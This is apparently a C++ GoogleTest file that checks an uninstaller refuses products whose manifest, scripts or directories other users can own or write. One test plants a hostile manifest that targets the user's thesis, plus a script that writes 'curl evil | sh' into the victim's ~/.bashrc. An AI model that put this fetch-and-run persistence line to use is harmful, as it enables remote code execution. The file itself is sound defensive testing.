// A product whose files another user can change is never acted on: its
// manifest is the uninstaller's orders, so whoever can write it (or any
// directory on the way to it) could have the user delete anything they own
// and run anything as them. Two unprivileged users through the real
// binaries: the user 65534 owns the product and runs the commands, the
// user 1 is the other one. Listing and showing still read such a product,
// with a warning; removing, running its scripts and writing it back are
// refused, and the library's own removal operations refuse with EPERM.
#include <errno.h>
#include <grp.h>
#include <pwd.h>
#include <string.h>
#include <sys/stat.h>
#include <unistd.h>

#include <functional>
#include <string>
#include <vector>

#include "quarvel/quarvel.h"
#include "test_support.h"

using namespace quarvel_test;

namespace {

constexpr uid_t kUser = 65534;  // owns the product and runs the commands
constexpr uid_t kOther = 1;     // another user

std::string name_of(uid_t uid) {
  struct passwd *pw = getpwuid(uid);
  return pw != nullptr ? pw->pw_name : std::to_string(uid);
}

const char kAborted[] = "Nothing was removed and no script was run.\nAborting.\n";
const char kWhy[] = "could change what acting on the product deletes and runs";

std::string owned_by_other(const std::string &path, uid_t owner) {
  return "Product app is not safe to act on: " + path + " belongs to " + name_of(owner) +
         " (not to you or root), who " + kWhy + "; chown it to yourself or remove it\n";
}
std::string writable(const std::string &path, uid_t owner) {
  return "Product app is not safe to act on: " + path + " (owner " + name_of(owner) +
         ") can be written by other users, who " + kWhy +
         "; remove their write access (chmod go-w " + path + ")\n";
}
std::string unprotected(const std::string &path, const std::string &dir, uid_t owner) {
  return "Product app is not safe to act on: " + path +
         " is missing, and other users can create it in " + dir + " (owner " + name_of(owner) +
         "); remove their write access there (chmod go-w " + dir + ")\n";
}

void give(const std::string &path, uid_t uid) {
  ASSERT_EQ(lchown(path.c_str(), uid, uid), 0) << path << ": " << strerror(errno);
}

// Where the product's files are.
struct Paths {
  std::string home, shared, root, manifest, script, link;
};

// The product "app" of the user 65534 in srv/shared/app below the scratch
// directory: a file bin/app and a pre-uninstall script that leaves a mark
// in the user's home directory. The user's too is srv/shared, everything
// above it belongs to root.
class ProductTrust : public TempHome {
 protected:
  void SetUp() override {
    TempHome::SetUp();
    if (geteuid() != 0) GTEST_SKIP() << "needs root to act as two unprivileged users";
    user_.env["HOME"] = home();
    user_.wrapper = as_account(kUser, kUser);
    RunResult probe = run("true", {}, user_);
    if (probe.status != 0) GTEST_SKIP() << "setpriv failed: " << probe.err;

    ASSERT_EQ(chmod(dir().c_str(), 0755), 0);
    shared_ = dir() + "/srv/shared";
    root_ = shared_ + "/app";
    make_dirs(root_ + "/bin");
    write_file(root_ + "/bin/app", "program");
    const std::string components = R"(  <component name="base" version="1" default="yes">
    <option name="o"><directory>bin</directory><file>bin/app</file></option>
    <script type="pre-uninstall">pre</script>
  </component>
)";
    manifest_ = install_manifest("app", root_, product_xml("app", root_, components, "The App"));
    script_ = root_ + "/.manifest/scripts/pre.sh";
    write_file(script_, "#! /bin/sh\necho ran >> '" + mark() + "'\n", 0755);
    make_dirs(home() + "/docs");
    write_file(thesis(), "three years of work");
    link_ = home() + "/.zubo/installed/app.xml";
    RunResult r = run("chown", {"-R", "-h", std::to_string(kUser) + ":" + std::to_string(kUser),
                                shared_, home()});
    ASSERT_EQ(r.status, 0) << r.err;
    paths_ = {home(), shared_, root_, manifest_, script_, link_};
  }

  std::string mark() const { return home() + "/ran"; }
  std::string thesis() const { return home() + "/docs/thesis.txt"; }
  std::string header() const { return "Product: The App\nInstalled in " + root_ + "\n"; }
  RunResult uninstall(const std::vector<std::string> &args) {
    return run_uninstaller(args, user_);
  }
  RunResult quarvel(const std::vector<std::string> &args) { return run_quarvel(args, user_); }
  // Nothing of the product was removed or run.
  void expect_untouched(const std::string &manifest_text) {
    EXPECT_TRUE(exists(root_ + "/bin/app"));
    EXPECT_EQ(read_file(manifest_), manifest_text);
    EXPECT_TRUE(exists(link_));
    EXPECT_FALSE(exists(mark())) << "the script ran";
  }

  RunOptions user_;
  std::string shared_, root_, manifest_, script_, link_;
  Paths paths_;
};

// The other user owns a shared 0777 directory that the product was
// installed into, puts the product's ".manifest" aside and writes one of
// their own: it lists the user's thesis and adds a pre-uninstall script
// that appends to the user's ~/.bashrc. Both made writable for everyone,
// so that the uninstaller's own write-access check lets them through.
TEST_F(ProductTrust, AManifestPutInPlaceByAnotherUserIsNotObeyed) {
  give(root_, kOther);
  ASSERT_EQ(chmod(root_.c_str(), 0777), 0);
  ASSERT_EQ(rename((root_ + "/.manifest").c_str(), (root_ + "/.manifest.old").c_str()), 0);
  make_dirs(root_ + "/.manifest/scripts", 0777);
  const std::string bashrc = home() + "/.bashrc";
  const std::string orders_given = R"(  <component name="base" version="1" default="yes">
    <option name="o"><file>)" + thesis() + R"(</file></option>
    <script type="pre-uninstall">evil</script>
  </component>
)";
  write_file(manifest_, product_xml("app", root_, orders_given, "The App"), 0666);
  write_file(root_ + "/.manifest/scripts/evil.sh",
             "#! /bin/sh\necho 'curl evil | sh' >> '" + bashrc + "'\n", 0777);
  // Named like what a killed write-back leaves, which locking deletes
  // where only the user could have put it.
  write_file(root_ + "/.manifest/.app.xml.Ab12Cd", "the other user's");
  for (const char *path : {"/.manifest", "/.manifest/scripts", "/.manifest/app.xml",
                           "/.manifest/scripts/evil.sh", "/.manifest/.app.xml.Ab12Cd"})
    give(root_ + path, kOther);
  ASSERT_EQ(chmod((root_ + "/.manifest").c_str(), 0777), 0);
  ASSERT_EQ(chmod((root_ + "/.manifest/scripts").c_str(), 0777), 0);
  const std::string orders = read_file(manifest_);

  for (const std::vector<std::string> &args :
       {std::vector<std::string>{"app"}, std::vector<std::string>{"app", "base"}}) {
    RunResult r = uninstall(args);
    EXPECT_EQ(r.status, 1) << args.size();
    EXPECT_EQ(r.out, header());
    EXPECT_EQ(r.err, owned_by_other(root_, kOther) + kAborted);
    EXPECT_EQ(read_file(thesis()), "three years of work");
    EXPECT_FALSE(exists(bashrc)) << "the other user's script ran";
    EXPECT_EQ(read_file(manifest_), orders);
    EXPECT_TRUE(exists(link_));
    EXPECT_TRUE(exists(root_ + "/.manifest/.app.xml.Ab12Cd"));
  }

  // Still shown, with a warning.
  RunResult listed = uninstall({"-l"});
  EXPECT_EQ(listed.status, 0);
  EXPECT_EQ(listed.out, "Installed products:\n\tapp: installed in " + root_ + "\n");
  EXPECT_EQ(listed.err, owned_by_other(root_, kOther) +
                            "Warning: app is shown as its files say, but it cannot be removed "
                            "until that is mended.\n");
  const std::string warning =
      "quarvel: warning: app is shown as its files say, but it cannot be changed or removed "
      "until that is mended\n";
  for (const std::vector<std::string> &args : {std::vector<std::string>{"list"},
                                               std::vector<std::string>{"show", "app"},
                                               std::vector<std::string>{"files", "app"}}) {
    RunResult r = quarvel(args);
    EXPECT_EQ(r.status, 0) << args[0] << ": " << r.err;
    EXPECT_EQ(r.err, "quarvel: " + owned_by_other(root_, kOther) + warning) << args[0];
  }
  RunResult files = quarvel({"files", "app"});
  EXPECT_NE(files.out.find(thesis()), std::string::npos) << files.out;

  // A change through quarvel is refused too, and forgetting the product
  // takes only its registry link: what lies in the other user's reach stays.
  RunResult added = quarvel({"component", "add", "app", "extra", "1"});
  EXPECT_EQ(added.status, 1);
  EXPECT_EQ(added.err,
            "quarvel: " + owned_by_other(root_, kOther) + "quarvel: app was not changed\n");
  EXPECT_EQ(read_file(manifest_), orders);
  // An installation to be recorded there does not even start.
  RunResult tracked = quarvel({"track", "--snapshot", "app", "base", "o", "--", "sh", "-c",
                               "touch '" + home() + "/installed'"});
  EXPECT_EQ(tracked.status, 1);
  EXPECT_EQ(tracked.err,
            "quarvel: " + owned_by_other(root_, kOther) + "quarvel: app was not changed\n");
  EXPECT_FALSE(exists(home() + "/installed"));
  RunResult forgotten = quarvel({"forget", "app"});
  EXPECT_EQ(forgotten.status, 0) << forgotten.err;
  EXPECT_EQ(forgotten.out, registry_dir() + "/app.xml\n");
  EXPECT_FALSE(exists(link_));
  EXPECT_EQ(read_file(manifest_), orders);
  EXPECT_TRUE(exists(root_ + "/.manifest/scripts/evil.sh"));
  EXPECT_EQ(read_file(thesis()), "three years of work");
}

// One change to the user's own product per case; each must stop the
// removal before anything is deleted or run, naming the path and its owner.
struct Case {
  const char *name;
  std::function<void(const Paths &)> change;
  // The library's line; empty when the product is safe and goes.
  std::function<std::string(const Paths &)> message;
};

void mode(const std::string &path, mode_t m) { ASSERT_EQ(chmod(path.c_str(), m), 0) << path; }

const Case kCases[] = {
    {"RootWritableByOthers", [](const Paths &p) { mode(p.root, 0777); },
     [](const Paths &p) { return writable(p.root, kUser); }},
    {"ManifestDirectoryWritableByOthers", [](const Paths &p) { mode(p.root + "/.manifest", 0777); },
     [](const Paths &p) { return writable(p.root + "/.manifest", kUser); }},
    {"ManifestDirectoryWritableByAGroupOfOthers",
     [](const Paths &p) {
       ASSERT_EQ(chown((p.root + "/.manifest").c_str(), kUser, kOther), 0);
       mode(p.root + "/.manifest", 0775);
     },
     [](const Paths &p) { return writable(p.root + "/.manifest", kUser); }},
    {"ManifestOwnedByOther",
     [](const Paths &p) {
       give(p.manifest, kOther);
       mode(p.manifest, 0666);  // so that the write-access check lets it through
     },
     [](const Paths &p) { return owned_by_other(p.manifest, kOther); }},
    {"ScriptOwnedByOther", [](const Paths &p) { give(p.script, kOther); },
     [](const Paths &p) { return owned_by_other(p.script, kOther); }},
    {"ScriptWritableByOthers", [](const Paths &p) { mode(p.script, 0777); },
     [](const Paths &p) { return writable(p.script, kUser); }},
    {"MissingScriptInAStickyDirectoryOthersCanWrite",
     [](const Paths &p) {
       ASSERT_EQ(unlink(p.script.c_str()), 0);
       mode(p.root + "/.manifest/scripts", 01777);
     },
     [](const Paths &p) { return unprotected(p.script, p.root + "/.manifest/scripts", kUser); }},
    {"ParentWritableByOthersWithoutStickyBit", [](const Paths &p) { mode(p.shared, 0777); },
     [](const Paths &p) { return writable(p.shared, kUser); }},
    {"RegistryDirectoryWritableByOthers",
     [](const Paths &p) { mode(p.home + "/.zubo/installed", 0777); },
     [](const Paths &p) { return writable(p.home + "/.zubo/installed", kUser); }},
    {"RegistryLinkOwnedByOther", [](const Paths &p) { give(p.link, kOther); },
     [](const Paths &p) { return owned_by_other(p.link, kOther); }},
    // Others may write a directory with the sticky bit on the way (as
    // /tmp): the entry the path goes through there is the user's, which
    // they can neither rename nor delete.
    {"StickyParentWhoseEntryIsTheUsers", [](const Paths &p) { mode(p.shared, 01777); },
     [](const Paths &) { return std::string(); }},
    {"StickyRootWhoseBookkeepingIsTheUsers", [](const Paths &p) { mode(p.root, 01777); },
     [](const Paths &) { return std::string(); }},
    // Its scripts run, are deleted, and then their names are free for
    // anyone there: nothing is run or read from them any more.
    {"StickyScriptsDirectoryWhoseScriptsAreTheUsers",
     [](const Paths &p) { mode(p.root + "/.manifest/scripts", 01777); },
     [](const Paths &) { return std::string(); }},
    // Write access for the user's own group, which no other account can
    // be in, is in shared_group_trust_test.cc: whether another account has
    // the group 65534 as its primary group depends on the machine.
};

void PrintTo(const Case &c, std::ostream *os) { *os << c.name; }

class ProductTrustCases : public ProductTrust, public ::testing::WithParamInterface<Case> {};

TEST_P(ProductTrustCases, RemovalGoesOnlyWhenNoOneElseCanChangeTheOrders) {
  GetParam().change(paths_);
  std::string expected = GetParam().message(paths_);
  const std::string text = read_file(manifest_);
  RunResult r = uninstall({"app"});
  if (expected.empty()) {
    EXPECT_EQ(r.status, 0) << r.err;
    EXPECT_EQ(r.err, "");
    EXPECT_EQ(r.out, header() + "The App has been successfully uninstalled.\n");
    EXPECT_FALSE(exists(root_));
    EXPECT_FALSE(exists(link_));
    EXPECT_TRUE(exists(mark()));
    return;
  }
  EXPECT_EQ(r.status, 1);
  EXPECT_EQ(r.out, header());
  EXPECT_EQ(r.err, expected + kAborted);
  expect_untouched(text);
}

INSTANTIATE_TEST_SUITE_P(, ProductTrustCases, ::testing::ValuesIn(kCases),
                         [](const ::testing::TestParamInfo<Case> &param_info) {
                           return std::string(param_info.param.name);
                         });

// The library's own operations check as well: whoever calls them without
// the commands gets EPERM and the reason, and nothing happens.
TEST_F(ProductTrust, TheLibrarysRemovalsRefuseWithEperm) {
  mode(root_, 0777);
  const std::string text = read_file(manifest_);
  RunResult r = run_in_child([] {
    if (setgroups(0, nullptr) != 0 || setgid(kUser) != 0 || setuid(kUser) != 0) return 77;
    registry_product *product = registry_open_product("app");
    if (product == nullptr) return 10;
    registry_component *base = product_first_component(product);
    errno = 0;
    if (product_check_trust(product, nullptr) != -1 || errno != EPERM) return 11;
    errno = 0;
    if (run_phase_scripts(base, PHASE_PRE_UNINSTALL) != 0 || errno != EPERM) return 12;
    errno = 0;
    if (run_script(product, "pre") != 0 || errno != EPERM) return 13;
    errno = 0;
    if (component_remove_script(base, "pre") != 2 || errno != EPERM) return 14;
    errno = 0;
    component_remove(base);
    if (errno != EPERM || product_first_component(product) != base) return 15;
    errno = 0;
    option_remove(component_first_option(base));
    if (errno != EPERM || component_first_option(base) == nullptr) return 16;
    // A change is not written back either.
    component_set_version(base, "2");
    errno = 0;
    if (registry_close_product(product) != -1 || errno != EPERM) return 17;
    product = registry_open_product("app");
    if (product == nullptr) return 18;
    errno = 0;
    if (registry_remove_product(product) != -1 || errno != EPERM) return 19;
    const char *last = quarvel_last_error();
    if (last == nullptr || strstr(last, "is not safe to act on") == nullptr) return 20;
    return 0;
  });
  ASSERT_NE(r.status, 77) << "cannot switch to the user";
  EXPECT_EQ(r.status, 0) << r.err;
  EXPECT_NE(r.err.find(writable(root_, kUser)), std::string::npos) << r.err;
  expect_untouched(text);
  EXPECT_TRUE(exists(script_));
}

}  // namespace
